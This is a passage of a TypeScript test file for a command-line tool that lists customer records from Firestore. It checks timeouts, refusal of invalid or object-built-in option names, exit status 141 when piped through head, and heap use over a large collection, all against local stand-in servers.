      /^clientes: cannot read from Cloud Firestore at \S+: no end within the run's 2 s \(--total-timeout\), while waiting for the access token from \S+\/token for page 1; 0 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
    ],
    [
      'a page',
      () => standIn.failPage(2, ['hang']),
      () => ({}),
      /^clientes: cannot read from Cloud Firestore at \S+: no end within the run's 2 s \(--total-timeout\), while waiting for page 2; 3 documents had been read\. Nothing was printed\. Check the network and try again\.$/,
    ],
    [
      "the local server's page",
      hangOnOwnerSocket,
      () => ({ FIRESTORE_EMULATOR_HOST: new URL(standIn.url).host }),
      /^clientes: cannot read from the Firestore server of \S+: no end within the run's 2 s \(--total-timeout\), while waiting for page 1; 0 documents had been read\. Nothing was printed\. Is `npm run firestore` running\? Or read the file with --data FILE\.$/,
    ],
  ])('%s that never answers ends the run at --total-timeout', async (_, fault, env, line) => {
    await fault();
    // The token's 30 s and the page's 60 s are far off; the run's 2 s come first.
    const run = await runSeen(['--project', 'trelvo-prod', '--total-timeout', '2'], env()).finally(
      closeHanging,
    );
    expect(run.code).toBe(1);
    expect(run.stdout).toBe('');
    expect(lastLine(run.stderr)).toMatch(line);
    // Generous enough for a slow process start, yet below the 30 s token timeout, so a run ended
    // by that timeout instead of its own total would fail here.
    expect(run.seconds).toBeLessThan(20);
  });

  // Names an object has of its own kind (constructor, toString) are options of nobody's.
  test.each([
    ['constructor', '5'],
    ['toString', 'x'],
    ['__proto__', '1'],
    ['hasOwnProperty', '2'],
  ])('%s %j is an unknown option, refused before anything is asked', async (flag, value) => {
    const { code, stdout, stderr, seen } = await runSeen(['--project', 'trelvo-prod', flag, value]);
    expect(code).toBe(2);
    expect(stdout).toBe('');
    expect(stderr.split('\n')[0]).toBe(`clientes: unknown option ${flag}`);
    expect(seen).toEqual([]);
  });

  // Besides zero, a word and a negative number, the empty string is tried, because JavaScript's
  // Number turns it into 0 rather than NaN. The message has to quote the value as it was given.
  test.each([
    ['--total-timeout', '0'],
    ['--request-timeout', 'abc'],
    ['--token-timeout', '-1'],
    ['--total-timeout', ''],
  ])('%s %j is refused before anything is asked', async (flag, value) => {
    const { code, stdout, stderr, seen } = await runSeen(['--project', 'trelvo-prod', flag, value]);
    expect(code).toBe(2);
    expect(stdout).toBe('');
    expect(stderr.split('\n')[0]).toBe(
      `clientes: ${flag} needs a number of seconds above 0, got "${value}"`,
    );
    expect(seen).toEqual([]);
  });

  // The stand-in listens where the command is pointed: the owner token goes to no port at all.
  test.each<[string, string[], Env]>([
    [
      'an emulator host, even with a cloud project and a key file set',
      [],
      { FIREBASE_PROJECT_ID: 'trelvo-prod', FIRESTORE_PROJECT_ID: 'trelvo-prod' },
    ],
    ['a demo- project', ['--project', 'demo-trelvo-pay'], {}],
  ])('%s: the local server, through its socket alone', async (_, args, env) => {
    const host = new URL(standIn.url);
    const { code, stdout, stderr, seen } = await runSeen(args, {
      FIRESTORE_EMULATOR_HOST: host.host,
      FIRESTORE_HOST: '127.0.0.1',
      FIRESTORE_PORT: host.port,
      ...env,
    });
    expect(code).toBe(1);
    expect(stdout).toBe('');
    expect(seen).toEqual([]);
    expect(stderr.trimEnd().split('\n')).toEqual([
      `clientes: cannot reach the Firestore server of ${localData}: its owner socket ` +
        `${localData}.owner-socket is not there. Is \`npm run firestore\` running with this ` +
        'FIRESTORE_DATA? Or read the file itself with --data FILE.',
    ]);
  });
});

describe('a reader that closes after one line', () => {
  // Large enough for the listing to go far beyond what a pipe holds, so the command is still
  // writing when head leaves. A short listing could fit into the pipe whole and end normally.
  const COUNT = 20_000;
  const dir = tempDir();
  const dataFile = path.join(dir, 'big.sqlite');
  const account = makeServiceAccount();
  let server: FirestoreServer;
  let standIn: StandIn;
  let cloudEnv: Env;

  beforeAll(async () => {
    server = await startTestServer(dataFile);
    // Makes 40 commits of 500 documents. A batch is always full, so COUNT has to stay a multiple
    // of 500 or the last one would write past it.
    for (let i = 0; i < COUNT; i += 500) {
      const writes = Array.from({ length: 500 }, (_, k) =>
        clienteWrite(typicalDoc(i + k).id, typicalDoc(i + k).fields),
      );
      expect((await commit(server, writes, owner(server))).status).toBe(200);
    }
    // The same typicalDoc supplies the documents here as in the local file, so the three sources
    // list the same collection. At 1000 to a page this takes 20 pages.
    standIn = await startCloudStandIn({
      account,
      maxPageSize: 1000,
      projects: { 'trelvo-prod': { documents: { count: COUNT, make: typicalDoc } } },
    });
    cloudEnv = {
      GOOGLE_APPLICATION_CREDENTIALS: writeKeyFile(
        path.join(dir, 'key.json'),
        account,
        standIn.tokenUrl,
      ),
      CLOUDSDK_API_ENDPOINT_OVERRIDES_FIRESTORE: standIn.url,
    };
  }, 120_000);
  afterAll(async () => {
    await server.close();
    await standIn.close();
  });

  // `command | head -1` in bash with pipefail, as a daily job's script would run it: a real pipe,
  // whose reader goes once it has its line.
  async function throughHead(command: string[], env: Env) {
    const childEnv: Env = { ...CLEAN_ENV, ...env, ERR_FILE: path.join(dir, 'stderr') };
    // With pipefail the pipeline's status is the command's own, where head's 0 would otherwise
    // hide it. The word after the script becomes $0, so the command arrives whole in "$@" and its
    // arguments need no quoting. Its stderr goes to a file, named through the environment, to keep
    // it apart from the line that head prints.
    const child = spawn(
      'bash',
      ['-c', 'set -o pipefail; "$@" 2>"$ERR_FILE" | head -1', 'bash', ...command],
      {
        cwd: ROOT,
        env: childEnv as NodeJS.ProcessEnv,
        stdio: ['ignore', 'pipe', 'inherit'],
      },
    );
    let stdout = '';
    child.stdout.on('data', (c: Buffer) => (stdout += c.toString()));
    // The close event comes after the output streams have ended, so stdout is complete by then;
    // exit could come earlier.
    const code = await new Promise<number | null>((resolve) => child.on('close', resolve));
    return { code, stdout, stderr: fs.readFileSync(path.join(dir, 'stderr'), 'utf8') };
  }
  const clientes = (...args: string[]) => [
    process.execPath,
    '--require',
    GUARD,
    '--import',
    'tsx',
    'clientes/clientes.ts',
    ...args,
  ];
  // The rows end in a carriage return and line feed, and head -1 passes on both. The table case is
  // compared with the first column's name alone.
  const CSV_HEADER =
    '"id","createTime","numeroIndicador","numero","nome","email","pais","moeda","pin"\r\n';
  // What a run says on stderr when all goes well: where it reads, how far it got.
  const NOTES = /^(clientes: reading \S+ from .*|clientes: \d+ documents read)$/;

  // Commands and environments are functions because the server's port and cloudEnv are set in
  // beforeAll, after these rows have been built.
  test.each<[string, () => string[], () => Env, string]>([
    ['the file, CSV', () => clientes('--data', dataFile, '--csv'), () => ({}), CSV_HEADER],
    [
      'the local server, a table',
      () => clientes(),
      () => ({
        FIRESTORE_HOST: '127.0.0.1',
        FIRESTORE_PORT: String(server.port),
        FIRESTORE_DATA: dataFile,
      }),
      'id',
    ],
    [
      'Cloud Firestore, CSV',
      () => clientes('--project', 'trelvo-prod', '--csv'),
      () => cloudEnv,
      CSV_HEADER,
    ],
    [
      'npm run -s clientes, the file',
      () => ['npm', 'run', '-s', 'clientes', '--', '--data', dataFile, '--csv'],
      () => ({}),
      CSV_HEADER,
    ],
  ])('%s: status 141, as head gives, and nothing said', async (_, command, env, first) => {
    const { code, stdout, stderr } = await throughHead(command(), env());
    // 141 is 128 + 13, the status a shell reports for a process ended by SIGPIPE, whose number is
    // 13. The npm case has to pass it on unchanged.
    expect(code).toBe(141);
    expect(stdout.startsWith(first)).toBe(true);
    // One line and the empty piece after its line end.
    expect(stdout.split('\n')).toHaveLength(2);
    for (const line of stderr.split('\n').slice(0, -1)) expect(line).toMatch(NOTES);
    // A run from the file must leave stderr wholly empty; the other sources may print the notes
    // that NOTES allows.
    if (command().includes('--data')) expect(stderr).toBe('');
  });
});

describe('a large collection', () => {
  // This one runs in the test's own process: the same guard, for as long as it runs.
  let guard: { uninstall: () => void };
  beforeAll(() => {
    // eslint-disable-next-line @typescript-eslint/no-require-imports
    guard = require('../test-support/loopback_only.cjs');
  });
  afterAll(() => guard?.uninstall());

  test('the heap stays within the bound per document over 50,000 documents', async () => {
    const figures = await measureListingHeap(50_000);
    // A sample at every page and while the table is printed.
    expect(figures.samples).toBeGreaterThan(50 + 10);
    // At least 150 bytes for each document, 7.5 million in all, so that a low peak cannot come
    // from a listing that was never fully printed.
    expect(figures.outputBytes).toBeGreaterThan(50_000 * 150);
    // The bound grows with the number of documents, so it holds the cost of each one in check
    // rather than a fixed total.
    expect(figures.peakBytes).toBeLessThan(50_000 * HEAP_BYTES_PER_DOCUMENT);
  }, 120_000);
});
